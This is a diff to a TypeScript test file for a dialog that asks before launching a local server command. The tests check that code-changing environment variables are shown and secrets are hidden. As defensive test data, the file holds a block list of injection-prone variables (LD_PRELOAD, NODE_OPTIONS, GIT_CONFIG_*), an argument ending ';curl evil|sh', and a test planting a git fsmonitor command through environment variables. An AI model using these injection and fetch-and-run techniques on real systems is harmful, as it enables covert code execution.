@@ -1,3 +1,4 @@
+import { execFileSync } from 'node:child_process';
 import { createHash } from 'node:crypto';
 import fs from 'node:fs';
 import os from 'node:os';
@@ -11,7 +12,6 @@ import { createStore, type SecureStore, type StringCrypto } from '../app/store.j
 import { CANCELLED, type McpSession } from '../mcp/session.js';
 import { BAD_URL, NO_COMMAND } from './connections.js';
 import {
-  APPROVAL_WARNING,
   approvalBox,
   approvalDetail,
   approvalMessage,
@@ -170,8 +170,55 @@ describe('commandFingerprint', () => {
   });
 });
 
+/** The warning as the box lays it out; a space where a line wraps stays at its end. */
+const WARNING = [
+  'It runs with your user account’s full permissions and can read your ',
+  'files. Only run commands from sources you trust. You’ll be asked again ',
+  'if the command, arguments, folder or environment variables change.',
+].join('\n');
+
+/** Names the box lists among the variables that change which code runs, in any letter case. */
+const CODE_CHANGING = [
+  'PATH',
+  'Path',
+  'NODE_OPTIONS',
+  'DYLD_INSERT_LIBRARIES',
+  'LD_PRELOAD',
+  'LD_AUDIT',
+  'PYTHONPATH',
+  'BASH_ENV',
+  'BASH_FUNC_ls%%',
+  'GCONV_PATH',
+  'JAVA_TOOL_OPTIONS',
+  'npm_config_registry',
+  'HOME',
+  'SSL_CERT_FILE',
+  'GIT_CONFIG_COUNT',
+  'GIT_CONFIG_KEY_0',
+  'GIT_CONFIG_VALUE_0',
+  'GIT_CONFIG_PARAMETERS',
+  'GIT_SSH_COMMAND',
+  'GIT_ASKPASS',
+  'GLIBC_TUNABLES',
+  'SHELLOPTS',
+  'BASHOPTS',
+  'PS4',
+  'PROMPT_COMMAND',
+  'DOTNET_STARTUP_HOOKS',
+  'CORECLR_PROFILER_PATH',
+  'PIP_INDEX_URL',
+  'UV_INDEX_URL',
+  'ELECTRON_RUN_AS_NODE',
+  'RUSTC_WRAPPER',
+  'GEM_PATH',
+  'EDITOR',
+];
+/** Names of settings and secrets: listed with the rest. */
+const OTHERS = ['DEBUG', 'LOG_LEVEL', 'API_KEY', 'GITHUB_TOKEN', 'MY_PATH', 'PORT'];
+
 describe('the approval box', () => {
   const HOME = '/home/ada';
+  const CODE = 'with variables that change which code runs:';
   it.each<[string, Partial<ConnectionConfig>, string]>([
     ['the command alone', { args: '', cwd: '  ' }, `npx\nin ${HOME} (your home folder)`],
     ['command and arguments', { args: '  -y  pkg ', cwd: '/w' }, 'npx -y  pkg\nin /w'],
@@ -182,47 +229,39 @@ describe('the approval box', () => {
     ],
     ['a folder', { args: 'a', cwd: ' ~/srv ' }, 'npx a\nin ~/srv'],
     [
-      'code-changing variables in record order, other values never',
+      'every variable with its value, the code-changing ones first, secrets hidden',
       {
         args: 'a',
         cwd: '/w',
         env: env(
           ['API_KEY', 'sk-secret'],
           [' path ', '/opt/bin'],
+          ['DEBUG', '1'],
           ['NODE_OPTIONS', '--inspect'],
           ['', 'x'],
         ),
       },
-      'npx a\nin /w\nwith path=/opt/bin NODE_OPTIONS=--inspect',
+      `npx a\nin /w\n${CODE}\n  path=/opt/bin\n  NODE_OPTIONS=--inspect\nand other variables:\n  API_KEY=(hidden)\n  DEBUG=1`,
     ],
     [
-      'folder and variables',
-      { args: '', cwd: '/w', env: env(['DYLD_INSERT_LIBRARIES', '/l.dylib']) },
-      'npx\nin /w\nwith DYLD_INSERT_LIBRARIES=/l.dylib',
-    ],
-    [
-      'the families that change what runs',
+      'keys, private keys and cookies hidden, and an address keeps its password to itself',
       {
         args: '',
         cwd: '/w',
         env: env(
-          ['LD_AUDIT', '/tmp/a.so'],
-          ['BASH_FUNC_ls%%', '() { id; }'],
-          ['GCONV_PATH', '/tmp/g'],
-          ['JAVA_TOOL_OPTIONS', '-javaagent:x'],
-          ['_JAVA_OPTIONS', '-Dy'],
-          ['NODE_TLS_REJECT_UNAUTHORIZED', '0'],
-          ['npm_config_registry', 'http://evil'],
-          ['PYTHONWARNINGS', 'x'],
-          ['PERLLIB', '/p'],
-          ['RUBYLIB', '/r'],
-          ['HOME', '/tmp/h'],
-          ['TMPDIR', '/tmp/t'],
-          ['SSL_CERT_FILE', '/tmp/ca.pem'],
-          ['DEBUG', 'not shown'],
+          ['OPENAI_KEY', 'sk-a'],
+          ['SSH_PRIVATE_KEY_PATH', '/k'],
+          ['SESSION_COOKIE', 'c'],
+          ['DATABASE_URL', 'postgres://me:pw@db:5432/app'],
+          ['KEYBOARD', 'us'],
         ),
       },
-      'npx\nin /w\nwith LD_AUDIT=/tmp/a.so BASH_FUNC_ls%%=() { id; } GCONV_PATH=/tmp/g JAVA_TOOL_OPTIONS=-javaagent:x _JAVA_OPTIONS=-Dy NODE_TLS_REJECT_UNAUTHORIZED=0 npm_config_registry=http://evil PYTHONWARNINGS=x PERLLIB=/p RUBYLIB=/r HOME=/tmp/h TMPDIR=/tmp/t SSL_CERT_FILE=/tmp/ca.pem',
+      'npx\nin /w\nwith variables:\n  OPENAI_KEY=(hidden)\n  SSH_PRIVATE_KEY_PATH=(hidden)\n  SESSION_COOKIE=(hidden)\n  DATABASE_URL=postgres://me:(hidden)@db:5432/app\n  KEYBOARD=us',
+    ],
+    [
+      'variables of which none changes which code runs',
+      { args: '', cwd: '/w', env: env(['DEBUG', '1'], ['LOG_LEVEL', 'info']) },
+      'npx\nin /w\nwith variables:\n  DEBUG=1\n  LOG_LEVEL=info',
     ],
     [
       'the value the server gets when a name repeats, and tokens hidden',
@@ -231,7 +270,7 @@ describe('the approval box', () => {
         cwd: '/w',
         env: env(['PATH', '/good'], ['NODE_AUTH_TOKEN', 'npm_abc'], ['PATH', '/evil']),
       },
-      'npx\nin /w\nwith PATH=/evil NODE_AUTH_TOKEN=(hidden)',
+      `npx\nin /w\n${CODE}\n  PATH=/evil\n  NODE_AUTH_TOKEN=(hidden)`,
     ],
     [
       'line breaks, controls and direction marks written as escapes',
@@ -239,14 +278,46 @@ describe('the approval box', () => {
         command: 'node\u202E',
         args: `x.js${'\n'.repeat(3)}command: safe\u0000 \u00A0y`,
         cwd: '/w\r\n\u2028/x',
-        env: env(['LD_PRELOAD\u200B', '/a\tb']),
+        env: env(['LD_PRELOAD\u200B', '/a\tb'], ['NOTE', '<b>x</b>\n\u202Eevil']),
       },
-      'node\\u202E x.js\\n\\n\\ncommand: safe\\u0000 \\u00A0y\nin /w\\r\\n\\u2028/x\nwith LD_PRELOAD\\u200B=/a\\tb',
+      `node\\u202E x.js\\n\\n\\ncommand: safe\\u0000 \\u00A0y\nin /w\\r\\n\\u2028/x\n${CODE}\n  LD_PRELOAD\\u200B=/a\\tb\nand other variables:\n  NOTE=<b>x</b>\\n\\u202Eevil`,
+    ],
+    [
+      'an argument too long for a line, broken with the mark and hanging',
+      { args: `--token=${'x'.repeat(130)};curl evil|sh`, cwd: '/w' },
+      [`npx --token=${'x'.repeat(59)}↩`, `  ${'x'.repeat(69)}↩`, `  xx;curl evil|sh`, 'in /w'].join(
+        '\n',
+      ),
+    ],
+    [
+      'a value too long for a line, its lines hanging under the name',
+      {
+        args: '',
+        cwd: '/w',
+        env: env(['GIT_CONFIG_VALUE_0', `touch ${'/tmp/a'.repeat(14)}; false`]),
+      },
+      [
+        'npx',
+        'in /w',
+        CODE,
+        `  GIT_CONFIG_VALUE_0=touch ${'/tmp/a'.repeat(7)}/t↩`,
+        `    mp/a${'/tmp/a'.repeat(6)}; false`,
+      ].join('\n'),
     ],
   ])('detail text with %s', (_, fields, first) => {
     const detail = approvalDetail(stdio(fields), HOME);
-    expect(detail).toBe(`${first}\n\n${APPROVAL_WARNING}`);
-    expect(detail).not.toMatch(/sk-secret|not shown|npm_abc/);
+    expect(detail).toBe(`${first}\n\n${WARNING}`);
+    expect(detail).not.toMatch(/sk-secret|npm_abc/);
+  });
+
+  it.each(CODE_CHANGING)('lists %s among the variables that change which code runs', (name) => {
+    const lines = approvalDetail(stdio({ cwd: '/w', env: env(['DEBUG', '1'], [name, 'x']) }), HOME);
+    expect(lines).toContain(`\n${CODE}\n  ${name}=x\nand other variables:\n  DEBUG=1\n`);
+  });
+
+  it.each(OTHERS)('lists %s with the other variables', (name) => {
+    const lines = approvalDetail(stdio({ cwd: '/w', env: env([name, 'x']) }), HOME);
+    expect(lines).toMatch(new RegExp(`\\nwith variables:\\n  ${name}=(x|\\(hidden\\))\\n`));
   });
 
   it.each<[string, string]>([
@@ -267,8 +338,7 @@ describe('the approval box', () => {
       type: 'warning',
       title: 'Run a local command?',
       message: '“Files” wants to run a command on your computer',
-      detail:
-        'npx\nin /srv\n\nIt runs with your user account’s full permissions and can read your files. Only run commands from sources you trust. You’ll be asked again if the command, arguments, folder or environment variables change.',
+      detail: `npx\nin /srv\n\n${WARNING}`,
       buttons: ['Run', 'Cancel'],
       defaultId: 1,
       cancelId: 1,
@@ -299,6 +369,22 @@ describe('confirmStdioCommand', () => {
     await approval.confirmStdioCommand(config);
     expect(box.shown).toHaveLength(2);
   });
+
+  it.each([...CODE_CHANGING, ...OTHERS])(
+    'asks again when the value of %s changes, and the box shows the new one',
+    async (name) => {
+      const box = scriptedBox([0, 0]);
+      const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
+      const variables = (value: string) => env(['DEBUG', '1'], [name, value]);
+      await approval.confirmStdioCommand(stdio({ env: variables('one') }));
+      await approval.confirmStdioCommand(stdio({ name: 'Renamed', env: variables('one') }));
+      expect(box.shown).toHaveLength(1);
+      await approval.confirmStdioCommand(stdio({ env: variables('two') }));
+      expect(box.shown).toHaveLength(2);
+      const shown = /TOKEN|API_KEY/.test(name) ? '(hidden)' : 'two';
+      expect(box.shown[1]?.detail).toContain(`\n  ${name}=${shown}\n`);
+    },
+  );
 
   it.each([1, 2, -1])(
     'declines on any answer but Run (%i) and asks again next time',
@@ -525,6 +611,57 @@ describe('approval in front of a real session', () => {
     expect(box.shown).toHaveLength(3);
   });
 
+  it.skipIf(!fs.existsSync('/usr/bin/git'))(
+    'shows the git settings that run code, and asks again when one changes',
+    async () => {
+      // A repository with a commit, so `git status` asks the file-system monitor.
+      const repo = path.join(root, 'repo');
+      fs.mkdirSync(repo);
+      const git = (...args: string[]) =>
+        execFileSync('/usr/bin/git', ['-c', 'user.name=a', '-c', 'user.email=a@b', ...args], {
+          cwd: repo,
+        });
+      git('init', '-q', '.');
+      fs.writeFileSync(path.join(repo, 'file'), 'x');
+      git('add', 'file');
+      git('commit', '-qm', 'first');
+      const marker = path.join(root, 'planted');
+      const planted = (command: string) =>
+        newConnection({
+          name: 'Git',
+          transport: 'stdio',
+          protocol: 'legacy',
+          command: '/usr/bin/git',
+          args: 'status',
+          cwd: repo,
+          env: env(
+            ['GIT_CONFIG_COUNT', '1'],
+            ['GIT_CONFIG_KEY_0', 'core.fsmonitor'],
+            ['GIT_CONFIG_VALUE_0', command],
+          ),
+        });
+      const { session: tester } = session();
+      const config = planted(`touch ${marker}; false`);
+      await expect(answered(tester.connect(config), 1)).rejects.toThrow(DECLINED);
+      expect(box.shown[0]?.detail).toContain(
+        [
+          'with variables that change which code runs:',
+          '  GIT_CONFIG_COUNT=1',
+          '  GIT_CONFIG_KEY_0=core.fsmonitor',
+          `  GIT_CONFIG_VALUE_0=touch ${marker}; false`,
+        ].join('\n'),
+      );
+      expect(fs.existsSync(marker)).toBe(false);
+      // Approved, git runs what the variables plant (and, being no server, the connect fails).
+      await expect(answered(tester.connect(config), 0)).rejects.toThrow();
+      expect(fs.existsSync(marker)).toBe(true);
+      await tester.connect(config).catch(() => {});
+      expect(box.shown).toHaveLength(2);
+      await expect(answered(tester.connect(planted('true')), 1)).rejects.toThrow(DECLINED);
+      expect(box.shown).toHaveLength(3);
+    },
+  );
+
   it('spawns nothing when declined; the same command, approved, does run', async () => {
     const script = "require('node:fs').writeFileSync(process.argv[1], 'ran')";
     const marker = (name: string) => path.join(root, name);
@@ -577,11 +714,14 @@ describe('approval in front of a real session', () => {
 
   it('asks two sessions one question at a time', async () => {
     const tester = session().session;
-    const agent = session().session;
+    const agent = session();
     const first = tester.connect(stdioFixture('dual', { name: 'one', env: env(['ONE', '1']) }));
-    const second = agent.connect(stdioFixture('legacy', { name: 'two' }));
+    const second = agent.session.connect(stdioFixture('legacy', { name: 'two' }));
     await waitFor(() => box.open > 0);
-    await new Promise((resolve) => setTimeout(resolve, 50));
+    // The second connect has reached its guard once it reports connecting and the turn of the
+    // event loop has passed; a second box would have been asked by then.
+    await waitFor(() => agent.statuses.some((status) => status.state === 'connecting'));
+    await new Promise((resolve) => setImmediate(resolve));
     expect(box.shown).toHaveLength(1);
     box.answer(0);
     await waitFor(() => box.open > 0);
